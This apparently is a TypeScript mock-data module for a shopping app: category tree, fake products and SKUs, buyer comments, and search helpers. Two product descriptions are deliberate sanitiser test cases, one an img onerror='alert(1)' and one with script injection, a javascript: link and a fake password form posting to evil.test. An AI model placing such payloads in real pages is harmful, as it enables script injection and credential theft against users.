// The catalogue: the platform's category tree, products with and without SKUs, and the buyers'
// comments (the shops' own categories live with the shops). Other areas (cart, orders, group
// buy, merchant) look products up here.
import type { PlatformCategory, ProductCard, ProductComment, SkuStock } from '@/service/catalogueTypes'
import { defineTable } from '../db'
import { findFlashItem } from './flash'
import { picture } from './pictures'
import { findShop, type FakeShop } from './shops'
import { PRODUCT, SHOP } from './world'

/** A stored SKU: the answer record, always with its product id (`spData` in spec-group order). */
export interface FakeSku extends SkuStock {
  productId: string
  originalPrice?: number
}

export interface FakeProduct {
  id: string
  name: string
  subTitle?: string
  pic: string
  albumPics: string
  /** points */
  price: number
  /** cash (yuan) */
  rmb: number
  promotionPrice: number
  promotionRmb: number
  stock: number
  sale: number
  /** '' for self-run goods */
  shopId: string
  shopName: string
  shopType?: number
  promotionType: number
  productCategoryId: number
  detailMobileHtml: string
  skuStockList: FakeSku[]
  /** freight to any address, yuan */
  freight: number
  /** former cash price, shown struck through on the home lists */
  originalPrice?: number
  brandName?: string
  /** placeholder picture of the detail; may be empty */
  insets?: string
  /** most pieces per purchase */
  perLimit?: number
  /** among the products of the day ("每日上新") */
  isNew?: boolean
  /** among the hot products of the home tab */
  isHot?: boolean
  /** home subjects (regions) the product is listed in */
  subjectIds?: string[]
  /** the shop's own category (see the shop's `categories`) */
  shopCategoryId?: string
  /** a limited-time discount: `promotionPrice` / `promotionRmb` are then the amounts it takes off */
  promotionStartTime?: string | null
  promotionEndTime?: string | null
  combination?: string
  /** listing time, for "newest first" */
  createTime?: string
  [extra: string]: unknown
}

export interface FakeComment extends ProductComment {
  productId: string
  orderItemId?: string
  memberOrvId?: string
}

// ---- category tree -----------------------------------------------------------------------------

function sub(id: string, name: string, cost: number, index: number) {
  return { id, name, cost, icon: picture(name, index, 160, 160) }
}

export const categories = defineTable<PlatformCategory[]>('categories', () => [
  {
    id: '1',
    name: '食品生鲜',
    description: '好茶好粮，产地直供',
    banner: picture('食品生鲜', 0, 750, 250),
    children: [sub('11', '茶饮冲调', 300, 0), sub('12', '休闲零食', 300, 1), sub('13', '粮油调味', 200, 2)],
  },
  {
    id: '2',
    name: '服饰鞋包',
    description: '舒适百搭，四季常新',
    banner: picture('服饰鞋包', 1, 750, 250),
    children: [sub('21', '男装', 500, 3), sub('22', '女装', 500, 4), sub('23', '箱包', 400, 5)],
  },
  {
    id: '3',
    name: '家居日用',
    description: '好物安家',
    banner: picture('家居日用', 2, 750, 250),
    children: [sub('31', '家具', 800, 6), sub('32', '家纺', 400, 7), sub('33', '清洁用品', 200, 0), sub('34', '餐厨用品', 300, 1), sub('35', '竹木器具', 300, 5)],
  },
  {
    id: '4',
    name: '数码家电',
    description: '智能生活，一步到位',
    banner: picture('数码家电', 3, 750, 250),
    children: [sub('41', '手机配件', 600, 1), sub('42', '耳机音响', 600, 2), sub('43', '生活电器', 800, 3)],
  },
  {
    id: '5',
    name: '美妆个护',
    description: '温和呵护每一天',
    banner: picture('美妆个护', 4, 750, 250),
    children: [sub('51', '护肤', 500, 4), sub('52', '洗护', 300, 5), sub('53', '香薰', 300, 6)],
  },
  {
    id: '6',
    name: '文体手作',
    description: '手作温度，运动活力',
    banner: picture('文体手作', 5, 750, 250),
    children: [sub('61', '手工艺品', 200, 6), sub('62', '运动户外', 400, 7)],
  },
  {
    id: '7',
    name: '母婴玩具',
    description: '陪伴成长',
    banner: picture('母婴玩具', 6, 750, 250),
    children: [sub('71', '益智玩具', 300, 2), sub('72', '童装童鞋', 400, 3), sub('73', '喂养用品', 300, 4)],
  },
  {
    id: '8',
    name: '图书音像',
    description: '开卷有益',
    banner: picture('图书音像', 7, 750, 250),
    children: [sub('81', '图书', 100, 6), sub('82', '音像', 100, 7)],
  },
])

/** The category and, for a top category, all its children. */
export function categoryIdsUnder(id: string | number): string[] {
  const top = categories.value.find((c) => c.id === String(id))
  return top ? [top.id, ...top.children.map((c) => c.id)] : [String(id)]
}

// ---- products ----------------------------------------------------------------------------------

/** The product's n-th SKU, with its spec pairs in group order. */
export function sku(productId: string, n: number, pairs: [string, string][], price: number, rmb: number, stock = 50): FakeSku {
  return {
    id: `${productId}0${n}`,
    productId,
    spData: JSON.stringify(pairs.map(([key, value]) => ({ key, value }))),
    price,
    rmb,
    promotionPrice: 0,
    promotionRmb: 0,
    stock,
    pic: picture(pairs.map((p) => p[1]).join(' '), n),
  }
}

function description(name: string, index: number): string {
  return (
    `<p style="font-size:15px;width:320px;">${name}，品质之选。</p>` +
    `<img src="${picture(name + '详情', index, 750, 500)}" alt="${name}详情" style="width:750px" width="750" height="500"/>` +
    '<p>七天无理由退换，正品保障。</p><br/>'
  )
}

/** A product of the catalogue; fields can be overridden. */
export function makeProduct(p: Partial<FakeProduct> & { id: string; name: string }, index: number): FakeProduct {
  return {
    pic: picture(p.name, index),
    albumPics: [picture(p.name, index), picture(p.name + '2', index + 1)].join(','),
    price: 100,
    rmb: 9.9,
    promotionPrice: 0,
    promotionRmb: 0,
    stock: 100,
    sale: 12,
    shopId: '',
    shopName: '',
    promotionType: 0,
    productCategoryId: 11,
    detailMobileHtml: description(p.name, index),
    skuStockList: [],
    freight: 0,
    insets: '',
    brandName: 'Brisel自营',
    combination: '',
    createTime: '2026-11-01 10:00:00',
    ...p,
  }
}

const PERSONAL = { shopId: SHOP.personal, shopName: '青禾小店', shopType: 1 }
const COMPANY = { shopId: SHOP.company, shopName: '远山家居旗舰店', shopType: 2 }
const BAMBOO = { shopId: SHOP.bamboo, shopName: '竹里馆', shopType: 1 }

const SNACKS = [
  '原味坚果仁',
  '蜂蜜坚果脆',
  '海盐坚果脆片',
  '坚果燕麦片',
  '坚果巧克力棒',
  '芝麻坚果酥',
  '坚果能量棒',
  '黑糖坚果糕',
  '坚果谷物圈',
  '坚果炒米',
  '芒果果干',
  '冻干菠萝片',
  '无花果干',
  '蔓越莓干',
  '黄桃果干',
]

/** Self-run snacks: three pages of six in their category, a keyword ("坚果") over two pages of seven, a brand. */
function snacks(): FakeProduct[] {
  return SNACKS.map((name, i) => {
    const n = i + 1
    return makeProduct(
      {
        id: String(600 + n),
        name,
        price: 20 + n * 3,
        rmb: Number((5 + n * 1.1).toFixed(2)),
        productCategoryId: 12,
        originalPrice: 20 + n,
        sale: 40 + ((n * 37) % 90),
        brandName: n % 3 === 0 ? '山野' : '果園記',
        brandId: n % 3 === 0 ? '902' : '901',
        createTime: `2026-10-${String(n).padStart(2, '0')} 09:00:00`,
        subjectIds: n <= 4 ? ['1'] : undefined,
      },
      n,
    )
  })
}

/** Limited-time discounts beyond the seeded ones. */
function discounts(): FakeProduct[] {
  const period = { promotionStartTime: '2026-12-01 00:00:00', promotionEndTime: '2027-02-28 23:59:59' }
  return [
    makeProduct({ id: '621', name: '手冲咖啡挂耳', price: 90, rmb: 39, promotionPrice: 10, promotionRmb: 9.1, ...period, productCategoryId: 11, originalPrice: 49, sale: 320, isNew: true, createTime: '2026-12-06 09:00:00' }, 2),
    makeProduct({ id: '622', name: '黑糖姜茶', price: 60, rmb: 25.5, promotionPrice: 5, promotionRmb: 0.3, ...period, productCategoryId: 11, originalPrice: 32, sale: 140 }, 3),
    makeProduct({ id: '623', name: '冻干草莓脆', price: 50, rmb: 19.9, promotionPrice: 0, promotionRmb: 4.9, ...period, productCategoryId: 12, originalPrice: 26.9, sale: 77 }, 4),
    makeProduct({ id: '624', name: '燕麦牛奶片', price: 30, rmb: 12.8, promotionPrice: 8, promotionRmb: 0, ...period, productCategoryId: 12, originalPrice: 16.8, sale: 58, isNew: true, createTime: '2026-12-07 09:00:00' }, 5),
  ]
}

// the bamboo shop's goods by its own categories, in turn: 竹编收纳, 竹制餐具, 茶席雅器
const BAMBOO_GOODS = [
  '安吉手工竹编大号收纳篮（带盖，可叠放）',
  '楠竹筷子十双装',
  '竹制茶则',
  '竹编衣物收纳筐',
  '竹制沙拉碗',
  '竹茶盘',
  '竹编桌面收纳盒',
  '竹制砧板',
  '竹编茶席',
  '竹编野餐篮',
  '竹制饭勺套装',
  '竹制茶夹',
  '竹编洗衣篮',
  '竹制蒸笼（两层）',
  '竹节杯垫（六片）',
  '竹编首饰盒',
  '竹制托盘',
  '竹制茶针',
  '竹编水果篮',
  '竹制调料盒',
  '竹丝扣瓷茶杯',
  '竹编杂志架',
  '竹制便当盒',
]

/** The bamboo shop's 23 products: some with spec groups, one without a purchase limit. */
function bambooGoods(): FakeProduct[] {
  // the five best sellers carry comment counts across the count bands of the shop lists
  const counts = [5, 999, 1250, 123456789, 1000000000000]
  const cats = ['321', '322', '323']
  return BAMBOO_GOODS.map((name, i) => {
    const n = i + 1
    const id = String(700 + n)
    const withSpecs = n % 4 === 0
    return makeProduct(
      {
        id,
        name,
        price: 30 + n * 10,
        rmb: Number((8 + n * 2.5).toFixed(2)),
        originalPrice: Number((12 + n * 3.5).toFixed(2)),
        promotionPrice: n % 5 === 0 ? 5 : 0,
        promotionRmb: n % 5 === 0 ? 1.5 : 0,
        ...BAMBOO,
        brandName: '竹里馆',
        productCategoryId: 35,
        shopCategoryId: cats[i % 3],
        sale: n <= 5 ? 1000 - n : 100 - n,
        stock: n === 23 ? 0 : 50,
        commentSize: n <= 5 ? counts[n - 1] : undefined,
        praiseNum: n <= 5 ? 90 + n : undefined,
        perLimit: n === 2 ? undefined : n === 8 ? 3 : 10,
        createTime: `2026-09-${String(n).padStart(2, '0')} 09:00:00`,
        skuStockList: withSpecs
          ? [
              sku(id, 1, [['颜色', '本色'], ['规格', '小号']], 30 + n * 10, Number((8 + n * 2.5).toFixed(2)), 20),
              sku(id, 2, [['颜色', '本色'], ['规格', '大号']], 40 + n * 10, Number((10 + n * 2.5).toFixed(2)), 15),
              sku(id, 3, [['颜色', '碳化'], ['规格', '小号']], 30 + n * 10, Number((8 + n * 2.5).toFixed(2)), 0),
            ]
          : [],
      },
      n,
    )
  })
}

export const products = defineTable<FakeProduct[]>('products', () => [
  makeProduct(
    { id: PRODUCT.plain, name: '有机高山绿茶', price: 200, rmb: 39.9, stock: 120, freight: 0, originalPrice: 59, sale: 326, isHot: true, brandName: '云雾山', subjectIds: ['1'] },
    0,
  ),
  makeProduct(
    {
      id: PRODUCT.withSku,
      name: '纯棉休闲T恤',
      price: 150,
      rmb: 59,
      stock: 160,
      freight: 8,
      productCategoryId: 21,
      originalPrice: 89,
      sale: 1288,
      isHot: true,
      isNew: true,
      createTime: '2026-12-01 09:00:00',
      skuStockList: [
        sku(PRODUCT.withSku, 1, [['颜色', '白色'], ['尺码', 'M']], 150, 59),
        sku(PRODUCT.withSku, 2, [['颜色', '白色'], ['尺码', 'L']], 150, 59),
        sku(PRODUCT.withSku, 3, [['颜色', '黑色'], ['尺码', 'M']], 160, 62),
        sku(PRODUCT.withSku, 4, [['颜色', '黑色'], ['尺码', 'L']], 160, 62, 0),
      ],
    },
    1,
  ),
  makeProduct({ id: PRODUCT.freightHigh, name: '实木大衣柜', price: 5000, rmb: 2999, freight: 12000, productCategoryId: 31, originalPrice: 3999, sale: 6, subjectIds: ['2'] }, 2),
  makeProduct({ id: PRODUCT.noStock, name: '限量手作陶杯', price: 300, rmb: 88, stock: 0, productCategoryId: 34, originalPrice: 128, sale: 40 }, 3),
  makeProduct(
    { id: PRODUCT.shopA, name: '青禾手工皂', price: 80, rmb: 19.9, ...PERSONAL, productCategoryId: 61, shopCategoryId: '301', originalPrice: 29.9, sale: 860, isHot: true, brandName: '青禾' },
    4,
  ),
  makeProduct(
    { id: PRODUCT.shopB, name: '青禾香薰蜡烛', price: 120, rmb: 29.9, ...PERSONAL, productCategoryId: 61, shopCategoryId: '302', originalPrice: 39.9, sale: 214, isNew: true, brandName: '青禾', createTime: '2026-12-02 09:00:00' },
    5,
  ),
  makeProduct({ id: PRODUCT.group, name: '智能保温杯（拼团）', price: 500, rmb: 99, promotionType: 2, productCategoryId: 34, originalPrice: 159, sale: 95, stock: 60 }, 6),
  makeProduct({ id: PRODUCT.flash, name: '蓝牙耳机（秒杀）', price: 300, rmb: 129, promotionType: 3, promotionRmb: 30, productCategoryId: 42, originalPrice: 199, sale: 510 }, 7),
  makeProduct(
    { id: '104', name: '云南普洱茶饼', price: 260, rmb: 68, productCategoryId: 11, originalPrice: 98, sale: 132, isNew: true, brandName: '云岭', subjectIds: ['1'], createTime: '2026-12-03 09:00:00' },
    8,
  ),
  makeProduct(
    {
      id: '105',
      name: '每日坚果礼盒',
      price: 120,
      rmb: 59,
      promotionPrice: 20,
      promotionRmb: 10,
      promotionStartTime: '2026-12-01 00:00:00',
      promotionEndTime: '2027-01-31 23:59:59',
      productCategoryId: 12,
      originalPrice: 79,
      sale: 2210,
      isNew: true,
      isHot: true,
      brandName: '果園記',
      createTime: '2026-12-04 09:00:00',
    },
    9,
  ),
  makeProduct(
    { id: '106', name: '五常稻花香大米 5kg', price: 180, rmb: 49.9, promotionPrice: 30, promotionRmb: 5, promotionType: 4, productCategoryId: 13, originalPrice: 69, sale: 3021, stock: 500, brandName: '黑土地', subjectIds: ['1'] },
    10,
  ),
  makeProduct({ id: '107', name: '真丝印花围巾', price: 220, rmb: 129, promotionPrice: 20, promotionRmb: 30, promotionType: 5, productCategoryId: 22, originalPrice: 199, sale: 88, ...COMPANY, brandName: '远山' }, 11),
  makeProduct(
    {
      id: '108',
      name: '帆布双肩包',
      price: 160,
      rmb: 79,
      promotionType: 6,
      productCategoryId: 23,
      originalPrice: 119,
      sale: 456,
      skuStockList: [sku('108', 1, [['颜色', '卡其']], 160, 79, 30), sku('108', 2, [['颜色', '藏青']], 160, 79, 12)],
    },
    12,
  ),
  makeProduct({ id: '109', name: '智能手环（积分兑换）', price: 900, rmb: 0, promotionType: 8, productCategoryId: 41, originalPrice: 199, sale: 37, perLimit: 1 }, 13),
  makeProduct(
    {
      id: '110',
      name: '全棉四件套',
      price: 400,
      rmb: 239,
      promotionPrice: 50,
      promotionRmb: 40,
      promotionType: 4,
      productCategoryId: 32,
      originalPrice: 329,
      sale: 640,
      ...COMPANY,
      shopCategoryId: '312',
      isNew: true,
      brandName: '远山',
      subjectIds: ['2'],
      createTime: '2026-12-05 09:00:00',
      skuStockList: [sku('110', 1, [['尺寸', '1.5米床']], 400, 239, 40), sku('110', 2, [['尺寸', '1.8米床']], 420, 259, 25)],
    },
    14,
  ),
  makeProduct(
    {
      id: '111',
      name: '便携榨汁杯',
      price: 140,
      rmb: 89,
      promotionPrice: 10,
      promotionRmb: 20,
      promotionStartTime: '2026-12-10 00:00:00',
      promotionEndTime: '2027-01-10 23:59:59',
      productCategoryId: 43,
      originalPrice: 129,
      sale: 970,
      isHot: true,
      brandName: '小鲜',
    },
    15,
  ),
  makeProduct({ id: '112', name: '快充数据线（两条装）', price: 60, rmb: 19.9, promotionPrice: 10, promotionRmb: 5, promotionType: 5, productCategoryId: 41, originalPrice: 29.9, sale: 5200, stock: 800 }, 16),
  makeProduct({ id: '203', name: '青禾艾草皂礼盒', price: 160, rmb: 45, ...PERSONAL, productCategoryId: 61, shopCategoryId: '305', originalPrice: 59, sale: 73, brandName: '青禾' }, 17),
  makeProduct({ id: '204', name: '远山实木餐桌', price: 3000, rmb: 1599, ...COMPANY, productCategoryId: 31, shopCategoryId: '311', originalPrice: 1999, sale: 21, freight: 80, brandName: '远山', subjectIds: ['2'] }, 18),
  makeProduct({ id: '302', name: '香薰加湿器（拼团）', price: 300, rmb: 49, promotionType: 2, productCategoryId: 43, originalPrice: 99, sale: 210, stock: 80 }, 19),
  // a draw goods without album pictures, whose description carries an event attribute the app must drop
  {
    ...makeProduct({ id: '303', name: '无线充电宝（拼团）', price: 200, rmb: 0, promotionType: 2, productCategoryId: 41, originalPrice: 89, sale: 64, stock: 40 }, 20),
    albumPics: '',
    detailMobileHtml: `<p style="width:640px;">10000mAh，双口快充。</p><img src="${picture('充电宝详情', 20, 640, 480)}" width="640" height="480" onerror="alert(1)"><br/>`,
  },
  makeProduct(
    { id: '402', name: '破壁料理机（秒杀）', price: 800, rmb: 399, promotionType: 3, productCategoryId: 43, originalPrice: 599, sale: 128, freight: 15 },
    21,
  ),
  makeProduct(
    {
      id: PRODUCT.sharedValues,
      name: '撞色蓝牙音箱',
      price: 90,
      rmb: 0.3,
      promotionRmb: 0.1,
      productCategoryId: 42,
      originalPrice: 99,
      sale: 58,
      perLimit: 5,
      // both groups offer 黑 and 白; 黑 + 黑 has no SKU
      skuStockList: [
        { ...sku(PRODUCT.sharedValues, 1, [['外壳', '黑'], ['按键', '白']], 90, 0.3, 7), promotionRmb: 0.1 },
        { ...sku(PRODUCT.sharedValues, 2, [['外壳', '白'], ['按键', '黑']], 95, 0.5, 3), promotionRmb: 0.1 },
      ],
    },
    22,
  ),
  makeProduct(
    {
      id: PRODUCT.emptySpec,
      name: '手工竹编收纳篮',
      price: 70,
      rmb: 25,
      productCategoryId: 35,
      originalPrice: 35,
      sale: 19,
      skuStockList: [{ ...sku(PRODUCT.emptySpec, 1, [], 70, 25, 9), spData: '' }],
      // a description as a hostile merchant could write it: nothing of it may run or post
      detailMobileHtml:
        '<p>竹编收纳，透气耐用。</p><script>window.__descriptionRan = 1</script>' +
        `<img src="${picture('竹编详情', 23, 750, 500)}" onerror="window.__descriptionRan = 1"><a href="javascript:window.__descriptionRan = 1">详情</a>` +
        '<form action="https://evil.test/login"><input name="password"><button>登录</button></form><style>body{display:none}</style>',
    },
    23,
  ),
  makeProduct({ id: PRODUCT.freightLimit, name: '整装石材茶台', price: 2000, rmb: 999, freight: 10000, productCategoryId: 31, originalPrice: 1299, sale: 4 }, 24),
  ...snacks(),
  ...discounts(),
  ...bambooGoods(),
  // followed by the demo buyer before their merchants took them off the shelf: their price pairs
  // are the follows page's arithmetic cases (15 - 5, 100 - 20, 15.9 - 5.1, no promotionRmb at all)
  makeProduct({ id: '901', name: '<b>手冲咖啡豆</b> 250g', price: 100, promotionPrice: 20, rmb: 15, promotionRmb: 5, publishStatus: 0 }, 25),
  makeProduct({ id: '902', name: '竹纤维毛巾三条装', price: 60, promotionPrice: 0, rmb: 15.9, promotionRmb: 5.1, productCategoryId: 32, publishStatus: 0 }, 26),
  { ...makeProduct({ id: '903', name: '桂花乌龙茶包', price: 30, rmb: 12.5, publishStatus: 0 }, 27), promotionRmb: undefined as unknown as number },
  ...zoneGoods(),
  makeProduct({ id: '141', name: '加厚瑜伽垫 10mm', price: 120, rmb: 69, productCategoryId: 62, originalPrice: 99, sale: 238, brandName: '动岭' }, 38),
  makeProduct({ id: '142', name: '家常菜谱大全', price: 60, rmb: 39.8, productCategoryId: 81, originalPrice: 58, sale: 415, brandName: '南山书局' }, 39),
  makeProduct({ id: '143', name: '古典钢琴曲精选 CD', price: 50, rmb: 29.9, productCategoryId: 82, originalPrice: 45, sale: 96, brandName: '南山音像' }, 40),
  makeProduct({ id: '144', name: '氨基酸洗发水 500ml', price: 90, rmb: 45, productCategoryId: 52, originalPrice: 69, sale: 512 }, 41),
])

/** More goods of the promotion zones (types 4 and 5): several pages, every shop kind, one promotion above its price. */
function zoneGoods(): FakeProduct[] {
  const shops = [{ ...PERSONAL, brandName: '青禾' }, { ...COMPANY, brandName: '远山' }, {}]
  // name and category of each, fitting the shop that sells it (the company, self-run and the personal shop in turn)
  const goods: [string, number][] = [
    ['榉木积木（100粒）', 71],
    ['婴儿纯棉连体衣', 72],
    ['香薰精油三支装', 53],
    ['儿童实木餐椅', 73],
    ['竹炭洗碗布', 33],
    ['乳木果护手霜', 51],
  ]
  const zone = (n: number, promotionType: number, extra: Partial<FakeProduct> = {}) => {
    const [name, productCategoryId] = goods[n - 1] ?? ['', 0]
    return makeProduct(
      { id: `13${n}`, name, price: 100 + n * 10, rmb: 20 + n, promotionPrice: 10, promotionRmb: 2.5, promotionType, productCategoryId, originalPrice: 40 + n, sale: 10 * n, ...shops[n % 3], ...extra },
      30 + n,
    )
  }
  return [
    ...[1, 2, 3, 4, 5, 6].map((n) => zone(n, 4)),
    zone(7, 5, { name: '全棉枕套体验装', productCategoryId: 32, price: 5, rmb: 1, promotionPrice: 6.5, promotionRmb: 2 }),
  ]
}

/**
 * A product by its id. The flash-sale detail addresses the product endpoints (detail, want mark,
 * freight) with the flash item's id, so such an id resolves to the item's product.
 */
export function findProduct(id: string | number): FakeProduct | undefined {
  const direct = products.value.find((p) => p.id === String(id))
  if (direct) return direct
  const flash = findFlashItem(id)
  return flash ? products.value.find((p) => p.id === flash.productId) : undefined
}

export function findSku(skuId: string | number): { product: FakeProduct; sku: FakeSku } | undefined {
  for (const p of products.value) {
    const found = p.skuStockList.find((s) => s.id === String(skuId))
    if (found) return { product: p, sku: found }
  }
  return undefined
}

/** Listed in the buyer's catalogue: not taken off the shelf or deleted by its merchant. */
export function isListed(p: FakeProduct): boolean {
  return p.publishStatus !== 0 && p.deleteStatus !== 1
}

// ---- comments ----------------------------------------------------------------------------------

const NICKS = ['爱喝茶的猫', '阿杰', '小鹿同学', '晴天', '木木', '橙子', '老周']

function comment(id: string, productId: string, n: number, star: number, content: string, pics: number, attr: [string, string][] = []): FakeComment {
  return {
    id,
    productId,
    memberNickName: NICKS[n % NICKS.length] ?? '买家',
    memberIcon: picture(NICKS[n % NICKS.length] ?? '买家', n, 96, 96),
    star,
    content,
    pics: pics ? JSON.stringify(Array.from({ length: pics }, (_, i) => picture('晒图', n + i, 300, 300))) : '',
    productAttribute: JSON.stringify(attr.map(([key, value]) => ({ key, value }))),
    createTime: `2026-11-${String(10 + n).padStart(2, '0')} 20:00:00`,
  }
}

export const comments = defineTable<FakeComment[]>('comments', () => [
  comment('5001', PRODUCT.withSku, 0, 5, '面料很舒服，洗了两次也不变形。', 3, [['颜色', '白色'], ['尺码', 'M']]),
  comment('5002', PRODUCT.withSku, 1, 4, '版型不错，尺码偏大一点。', 1, [['颜色', '黑色'], ['尺码', 'L']]),
  comment('5003', PRODUCT.withSku, 2, 5, '第二次回购了，推荐！', 0, [['颜色', '白色'], ['尺码', 'L']]),
  comment('5004', PRODUCT.withSku, 3, 3, '颜色和图片有点差别。', 2, [['颜色', '黑色'], ['尺码', 'M']]),
  comment('5005', PRODUCT.withSku, 4, 5, '物流很快，包装完好。', 0, [['颜色', '白色'], ['尺码', 'M']]),
  comment('5006', PRODUCT.withSku, 5, 5, '夏天穿很凉快。', 1, [['颜色', '白色'], ['尺码', 'L']]),
  comment('5007', PRODUCT.withSku, 6, 2, '有线头，客服处理得还可以。', 0, [['颜色', '黑色'], ['尺码', 'M']]),
  comment('5011', PRODUCT.plain, 0, 5, '茶香浓郁，回甘明显。', 2),
  comment('5012', PRODUCT.plain, 3, 4, '包装精美，送人合适。', 0),
  comment('5021', PRODUCT.shopA, 1, 5, '洗完皮肤很滑，味道淡淡的。', 1),
  comment('5031', PRODUCT.sharedValues, 0, 5, '低音很足。', 0, [['外壳', '黑'], ['按键', '白']]),
  comment('5032', PRODUCT.sharedValues, 1, 4, '续航一般。', 0, [['外壳', '白'], ['按键', '黑']]),
  { ...comment('5033', PRODUCT.sharedValues, 2, 5, '晒图没传上去。', 0), pics: '[broken' },
  { ...comment('5034', PRODUCT.sharedValues, 3, 5, '送给朋友的。', 0), productAttribute: undefined as unknown as string },
  comment('5035', PRODUCT.sharedValues, 4, 3, '颜色好看。', 1, [['外壳', '黑'], ['按键', '白']]),
])

export function commentsOf(productId: string | number): FakeComment[] {
  return comments.value.filter((c) => c.productId === String(productId))
}

/** Number of evaluations and the share of good ones (4 or 5 stars) in percent. */
export function praiseOf(productId: string | number): { commentSize: number; praiseNum: number } {
  const list = commentsOf(productId)
  const good = list.filter((c) => c.star >= 4).length
  return { commentSize: list.length, praiseNum: list.length ? Math.round((good / list.length) * 100) : 100 }
}

// ---- answers -----------------------------------------------------------------------------------

/** The shop that sells a product; none for self-run goods. */
export function shopOfProduct(p: FakeProduct): FakeShop | undefined {
  return p.shopId ? findShop(p.shopId) : undefined
}

/** The product as every list shows it. */
export function productCard(p: FakeProduct): ProductCard {
  const shop = shopOfProduct(p)
  return {
    id: p.id,
    name: p.name,
    pic: p.pic,
    price: p.price,
    rmb: p.rmb,
    promotionPrice: p.promotionPrice,
    promotionRmb: p.promotionRmb,
    originalPrice: p.originalPrice ?? p.rmb,
    promotionStartTime: p.promotionStartTime ?? undefined,
    promotionEndTime: p.promotionEndTime ?? undefined,
    sale: p.sale,
    stock: p.stock,
    brandName: p.brandName ?? '',
    ...praiseOf(p.id),
    ...(typeof p.commentSize === 'number' ? { commentSize: p.commentSize } : {}),
    ...(typeof p.praiseNum === 'number' ? { praiseNum: p.praiseNum } : {}),
    shopId: p.shopId,
    shopName: shop?.shopName ?? p.shopName,
    shopAvatar: shop?.avatar ?? '',
    shopType: shop?.shopType ?? p.shopType ?? 0,
    promotionType: p.promotionType,
  }
}

/** What the buyer pays per piece in cash after the promotion, for sorting by price. */
function shownRmb(p: FakeProduct): number {
  return p.rmb - p.promotionRmb
}

export interface ProductFilter {
  keyword?: string | null
  productCategoryId?: string | null
  shopId?: string | null
  shopCategoryId?: string | null
  promotionType?: number | null
  inStock?: boolean
  brandId?: string | null
}

/** Listed products matching every given filter, in catalogue order. */
export function findProducts(filter: ProductFilter): FakeProduct[] {
  const keyword = filter.keyword?.trim().toLowerCase()
  const inCategory = filter.productCategoryId ? categoryIdsUnder(filter.productCategoryId) : undefined
  return products.value.filter(
    (p) =>
      isListed(p) &&
      (!keyword || p.name.toLowerCase().includes(keyword) || (p.brandName ?? '').toLowerCase().includes(keyword)) &&
      (!inCategory || inCategory.includes(String(p.productCategoryId))) &&
      (!filter.shopId || p.shopId === filter.shopId) &&
      (!filter.shopCategoryId || p.shopCategoryId === filter.shopCategoryId) &&
      (filter.promotionType === undefined || filter.promotionType === null || p.promotionType === filter.promotionType) &&
      (!filter.inStock || p.stock > 0) &&
      (!filter.brandId || p.brandId === filter.brandId),
  )
}

/** Sort codes of the product search: 1 newest, 2 best-selling, 3 cheapest first, 4 dearest first; else as listed. */
export function sortProducts(list: FakeProduct[], sort: number): FakeProduct[] {
  const sorted = [...list]
  if (sort === 1) sorted.sort((a, b) => (b.createTime ?? '').localeCompare(a.createTime ?? ''))
  else if (sort === 2) sorted.sort((a, b) => b.sale - a.sale)
  else if (sort === 3) sorted.sort((a, b) => shownRmb(a) - shownRmb(b) || a.price - b.price)
  else if (sort === 4) sorted.sort((a, b) => shownRmb(b) - shownRmb(a) || b.price - a.price)
  return sorted
}
